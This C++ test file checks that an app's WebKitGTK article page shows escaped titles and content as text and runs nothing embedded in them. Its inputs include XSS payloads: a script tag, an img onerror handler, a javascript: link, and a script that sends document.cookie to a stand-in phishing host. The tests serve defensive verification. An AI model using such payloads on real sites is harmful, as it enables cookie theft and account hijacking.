// The article page of the bundle in WebKitGTK: the article screen's call reaches it whole, whatever
// the title and content hold, and the article's markup shows without anything in it running.

#include "tests/platform/web/WebPageTestSupport.h"

#include "me/QXArticleContentViewController.h"

#include <cstdlib>
#include <cstring>
#include <fstream>
#include <iterator>

using namespace qx;

namespace {

class ArticlePageTest : public WebPageTest {
protected:
    // Runs the page's loadArticle with the article's JSON between single quotes and returns the
    // script's result. The JSON therefore has to reach this line with quotes, backslashes and line
    // breaks escaped, or the script would end early or not parse.
    std::string load(const Value& article) { return evaluate("loadArticle('" + QXArticleContentViewController::articleJsonWithArticle(article) + "')"); }
};

} // namespace

TEST_F(ArticlePageTest, ShowsTitleKindAndMarkupAndRunsNothing)
{
    ASSERT_TRUE(loadPage(QXArticleContentViewController::pageName));
    // Holds what could break the call at one of its layers: both kinds of quotes, a backslash, a
    // real line break, a closing script tag and the "@" that the content's escapes use.
    std::string title = "它's \"quoted\" \\ back\nslash </script> @ end";
    // The content as the server sends it: escaped as HTML, closing tags and slashes in its escapes.
    std::string content = "&lt;p&gt;第一段 'single' &amp;amp; \"double\" \\n&lt;b&gt;粗体&lt;@!@b&gt;&lt;@!@p&gt;"
                          "&lt;script&gt;window.hacked = 1;&lt;@!@script&gt;"
                          "&lt;img src=&quot;x&quot; onerror=&quot;window.hacked = 2&quot;&gt;"
                          "&lt;a href=&quot;javascript:window.hacked = 3&quot;&gt;链接&lt;@!@a&gt;";
    EXPECT_EQ(load(Value::dictionary({ { "Title", title }, { "Type", "公告" }, { "Content", content } })), "success");
    // textContent gives the title back unparsed, so equality means that its tag was shown as text
    // and not taken as markup.
    EXPECT_EQ(evaluate("document.getElementById('title').textContent"), title);
    EXPECT_EQ(evaluate("document.getElementById('kind').textContent"), "公告");
    EXPECT_EQ(evaluate("document.querySelector('#content b').textContent"), "粗体");
    // The content is decoded in two steps: "&amp;amp;" becomes "&amp;" when the escapes are undone
    // and "&" when the markup is parsed. "@!@" turns back into a slash, which closes the tags, and
    // the backslash with its n stays two characters.
    EXPECT_EQ(evaluate("document.querySelector('#content p').textContent"), "第一段 'single' & \"double\" \\n粗体");
    EXPECT_EQ(evaluate("document.querySelectorAll('#content script').length"), "0");
    // The script is shown as the text it was written as.
    EXPECT_EQ(evaluate("document.querySelector('#content code.shown-code').textContent"), "<script>window.hacked = 1;</script>");
    EXPECT_EQ(evaluate("document.querySelector('#content img').hasAttribute('onerror')"), "false");
    EXPECT_EQ(evaluate("document.querySelector('#content a').hasAttribute('href')"), "false");
    // The condition is never true, so this is a plain pause. It gives a late handler, such as the
    // picture's onerror, time to run before the variable is checked.
    waitUntil([] { return false; }, 0.3);
    EXPECT_EQ(evaluate("typeof window.hacked"), "undefined");

    // A second article replaces the first; an unreadable call says so.
    EXPECT_EQ(load(Value::dictionary({ { "Title", "简报" }, { "Type", Value() }, { "Content", "&lt;ul&gt;&lt;li&gt;一&lt;@!@li&gt;&lt;@!@ul&gt;" } })), "success");
    EXPECT_EQ(evaluate("document.getElementById('title').textContent"), "简报");
    EXPECT_EQ(evaluate("document.querySelectorAll('#content li').length"), "1");
    // The first article had a bold part, so none being left shows that its content was removed and
    // not added to.
    EXPECT_EQ(evaluate("document.querySelectorAll('#content b').length"), "0");
    EXPECT_EQ(evaluate("loadArticle('not json')"), "unreadable article");
}

namespace {

// An article of the development server's data set, with its content escaped as the server sends it.
Value demonstrationArticle(const std::string& id)
{
    // Without the variable the data is looked for below the current folder.
    const char* source = std::getenv("QX_SOURCE_DIR");
    std::ifstream in(std::string(source ? source : ".") + "/devserver/data/articles.json");
    std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    Value articles = Value::fromJSON(text);
    for (auto& article : articles.items()) {
        if (article.get("Id").stringValue() != id)
            continue;
        std::string content = article.get("Content").stringValue();
        // The order matters. "</" and the comment marks are replaced before the single slash,
        // which would otherwise break them up, and "&" comes before the replacements that bring in
        // new ampersands. "<b>&</b>" ends as "&lt;b&gt;&amp;@@@b&gt;".
        for (auto [from, to] : { std::pair { "</", "@@@" }, { "/*", "_@_*" }, { "*/", "*_@_" }, { "/", "@!@" }, { "&", "&amp;" }, { "<", "&lt;" }, { ">", "&gt;" }, { "\"", "&quot;" } }) {
            // The search goes on behind the inserted text; otherwise the "&" of "&amp;" would be
            // found again without end.
            for (size_t at = content.find(from); at != std::string::npos; at = content.find(from, at + std::strlen(to)))
                content.replace(at, std::strlen(from), to);
        }
        return Value::dictionary({ { "Title", article.get("Title") }, { "Type", article.get("Type") }, { "Content", Value(content) } });
    }
    // An unknown id gives an empty value, which the callers catch by asking for a dictionary.
    return Value();
}

} // namespace

TEST_F(ArticlePageTest, ShowsTheDemonstrationArticlesWithTheirMarkupAndTheirScriptAsText)
{
    ASSERT_TRUE(loadPage(QXArticleContentViewController::pageName));
    Value table = demonstrationArticle("news-3");
    ASSERT_TRUE(table.isDictionary());
    EXPECT_EQ(load(table), "success");
    EXPECT_EQ(evaluate("document.getElementById('title').textContent"), "2027年度办公用品与差旅标准（含附件）");
    EXPECT_EQ(evaluate("document.querySelectorAll('#content table tr').length"), "3");
    EXPECT_EQ(evaluate("document.querySelector('#content table tr:nth-child(2) td:nth-child(2)').textContent"), "600");
    EXPECT_EQ(evaluate("document.querySelector('#content p:last-child').textContent"), "如有疑问请联系财务部 & 行政部。");

    Value script = demonstrationArticle("news-4");
    ASSERT_TRUE(script.isDictionary());
    EXPECT_EQ(load(script), "success");
    EXPECT_EQ(evaluate("document.querySelectorAll('#content script').length"), "0");
    EXPECT_EQ(evaluate("document.querySelector('#content code.shown-code').textContent"),
        "<script>window.location='http://phishing.example.com/?c='+document.cookie</script>");
    EXPECT_EQ(evaluate("document.querySelector('#content img').hasAttribute('onerror')"), "false");
    EXPECT_EQ(evaluate("document.querySelector('#content a').hasAttribute('href')"), "false");
    EXPECT_EQ(evaluate("document.querySelector('#content a').textContent"), "点击领取奖品");
    // The article's script would have moved the page to an http address, so the file scheme shows
    // that it did not run.
    EXPECT_EQ(evaluate("location.protocol"), "file:");
}
